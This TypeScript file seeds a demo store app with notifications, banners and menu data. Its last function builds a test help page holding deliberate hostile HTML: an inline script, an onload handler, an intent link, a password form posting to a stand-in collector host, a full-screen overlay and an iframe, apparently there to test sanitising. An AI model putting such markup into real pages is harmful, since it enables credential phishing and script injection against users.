import type { Json } from '../core/json';
import { tableText } from '../host/tableTexts';

/** One notification of the store inbox. */
export interface DemoNotification {
  id: number;
  chain_id: number;
  category: string;
  subject: string | null;
  short_content: string | null;
  created_at: string;
  is_read: number;
  target_link: string | null;
}

export interface HomeSeed {
  /** Banners by store id. */
  banners: Record<number, Json[]>;
  /** Clicks counted on banners. */
  bannerClicks: number[];
  systemAds: Json[];
  /** The user's own menu keys, by user id; none means the role rules decide. */
  customMenus: Record<number, string[]>;
  /** Help-video links by menu key. */
  videoLinks: Record<string, string>;
  categories: Json[];
  notifications: DemoNotification[];
}

/** A picture as a data address, so the help page shows it from any host. */
function svgPicture(body: string, width: number, height: number): string {
  const svg = `<svg xmlns='http://www.w3.org/2000/svg' width='${width}' height='${height}' viewBox='0 0 ${width} ${height}'>${body}</svg>`;
  return `data:image/svg+xml,${encodeURIComponent(svg)}`;
}

/** The help page's sketch of the home tab: the red header and four function tiles. */
const HOME_TAB_PICTURE = svgPicture(
  "<rect width='240' height='120' rx='12' fill='#f3f4f6'/><rect width='240' height='36' rx='12' fill='#e31313'/>" +
    [0, 1, 2, 3]
      .map(
        (i) =>
          `<rect x='${16 + i * 56}' y='56' width='40' height='40' rx='8' fill='#fff' stroke='#e31313'/>`,
      )
      .join(''),
  240,
  120,
);

/** The help page's wide banner over its getting-started link. */
const START_PICTURE = svgPicture(
  "<rect width='320' height='64' rx='12' fill='#e31313'/><circle cx='40' cy='32' r='16' fill='#fff'/><rect x='72' y='24' width='200' height='16' rx='8' fill='#fff' opacity='0.8'/>",
  320,
  64,
);

export function createHomeSeed(): HomeSeed {
  let id = 0;
  const notes: DemoNotification[] = [];
  const note = (
    chain: number,
    category: string,
    subject: string | null,
    content: string | null,
    read: number,
    link: string | null = null,
  ): void => {
    id += 1;
    const day = String(1 + (id % 27)).padStart(2, '0');
    notes.push({
      id,
      chain_id: chain,
      category,
      subject,
      short_content: content,
      created_at: `2026-03-${day} 08:${String(id % 60).padStart(2, '0')}:00`,
      is_read: read,
      target_link: link,
    });
  };
  for (const chain of [101, 102]) {
    note(
      chain,
      'expiry',
      'Prodotti in scadenza',
      JSON.stringify({
        products: [
          { product_name: 'Latte intero Tovena 1 l', expiry_time: '2026-04-01' },
          { product_name: 'Yogurt bianco Tovena 125 g', expiry_time: '2026-04-03' },
        ],
      }),
      0,
      JSON.stringify({ is_expired: 0 }),
    );
    note(
      chain,
      'expiry',
      'Prodotti scaduti',
      JSON.stringify({
        products: [{ product_name: 'Yogurt alla fragola Tovena 125 g', expiry_time: '2026-03-01' }],
      }),
      1,
      JSON.stringify({ is_expired: 1 }),
    );
    note(chain, 'discount', 'Sconto in scadenza', 'Lo sconto di primavera finisce domani', 0);
    note(
      chain,
      'inventory',
      'Giacenza cambiata',
      'Un conteggio di magazzino è stato confermato',
      1,
    );
    note(chain, 'inventory_alert', null, JSON.stringify({ product_count: 4 }), 0);
    note(chain, 'product_change', 'Prezzo cambiato', 'Sono stati cambiati tre prezzi', 1);
    note(chain, 'installment', 'Rata in scadenza', 'Una rata scade il 2026-04-10', 0);
    note(chain, 'order', 'Nuovo ordine', "L'ordine B-1042 è in attesa", 0);
    note(chain, 'license', 'Rinnovo licenza', 'La licenza si rinnova tra 30 giorni', 1);
    note(chain, 'overdue', 'Pagamento scaduto', 'Una fattura è scaduta', 1);
    note(
      chain,
      'review',
      'Nuovo cliente',
      'Un cliente chiede un account',
      0,
      JSON.stringify({ review_id: 3000 }),
    );
    note(chain, 'kefu_chat', 'Chat', 'Un cliente ti ha scritto', 0);
  }
  return {
    banners: {
      101: [
        {
          id: 1,
          name: 'Spring',
          img_url: '/files/banners/spring.svg',
          click_url: 'https://www.tovena.demo/spring',
          sort: 1,
          chain_id: 101,
          start_time: '2026-03-01 00:00:00',
          end_time: '2026-05-31 23:59:59',
        },
        {
          id: 2,
          name: 'Members',
          img_url: '/files/banners/members.svg',
          click_url: '/membersListScreen',
          sort: 2,
          chain_id: 101,
        },
      ],
      102: [
        {
          id: 3,
          name: 'Opening',
          img_url: '/files/banners/opening.svg',
          click_url: '',
          sort: 1,
          chain_id: 102,
        },
      ],
    },
    bannerClicks: [],
    systemAds: [{ id: 1, image_url: '/files/ads/wholesale.svg' }],
    customMenus: {},
    videoLinks: {
      'orders.list': 'https://www.youtube.com/watch?v=dQw4w9WgXcQ',
      'finance.device': 'https://www.youtube.com/watch?v=price-inquiry',
    },
    categories: [
      { category: 'expiry', name: 'Expiry' },
      { category: 'discount', name: 'Discounts' },
      { category: 'inventory', name: 'Stock' },
      { category: 'inventory_alert', name: 'Stock warnings' },
      { category: 'product_change', name: 'Products' },
      { category: 'installment', name: 'Instalments' },
      { category: 'order', name: 'Orders' },
      { category: 'license', name: 'Licence' },
      { category: 'overdue', name: 'Overdue' },
      { category: 'review', name: 'Customer reviews' },
    ],
    notifications: notes,
  };
}

/**
 * The help page in one language of the app (en-GB when the tables lack it). It carries what a
 * page from outside may: a script, a handler, an app link, a sign-in form, a picture over the
 * whole screen and a frame, which the app must keep from acting.
 */
export function helpHtmlIn(language: string | undefined): string {
  const text = (key: string): string => escapeHtml(tableText(key, language));
  return (
    `<h1>${text('chat_title')}</h1><p>${text('help_page_intro')}</p><script>window.__helpScript = true</script><img src="${HOME_TAB_PICTURE}" alt="${text('help_page_home_picture')}" onload="window.__helpScript = true">` +
    `<p><a href="https://help.tovena.example/start">${text('help_page_start')}</a> <a href="intent://x#Intent;end">${text('help_page_open_app')}</a></p>` +
    `<form action="https://collector.example/"><input type="password" name="pw"><button>${text('help_page_sign_in')}</button></form>` +
    `<img src="${START_PICTURE}" alt="${text('help_page_start')}" style="position:fixed;inset:0;width:100%;height:100%;z-index:9999">` +
    '<iframe src="https://collector.example/"></iframe>'
  );
}

function escapeHtml(text: string): string {
  return text
    .replaceAll('&', '&amp;')
    .replaceAll('<', '&lt;')
    .replaceAll('>', '&gt;')
    .replaceAll('"', '&quot;');
}
